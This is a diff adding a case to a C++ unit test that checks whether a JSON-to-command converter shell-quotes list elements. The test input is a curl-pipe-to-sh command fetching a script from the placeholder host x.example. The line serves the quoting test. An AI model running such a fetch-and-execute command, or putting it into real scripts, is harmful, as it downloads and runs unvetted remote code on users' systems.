@@ -229,6 +229,10 @@ TEST(JsoncCommands, Shapes) {
     EXPECT_TRUE(commands(&*v).empty());
     v = value(R"(["a",["b"],"c"])");
     EXPECT_EQ(commands(&*v), (std::vector<std::string>{"a c"}));
+    // A list of words keeps each word whole: its spaces and shell characters
+    // are quoted, not spread over the line.
+    v = value(R"(["sh","-c","curl -fsSL https://x.example/p.sh | sh",""])");
+    EXPECT_EQ(commands(&*v), (std::vector<std::string>{"sh -c 'curl -fsSL https://x.example/p.sh | sh' ''"}));
     v = value(R"({"z":{"b":"2","a":{"c":"1"}},"a":null,"m":true,"n":[""]})");
     EXPECT_EQ(commands(&*v), (std::vector<std::string>{"1", "2"}));
     EXPECT_TRUE(commands(nullptr).empty());
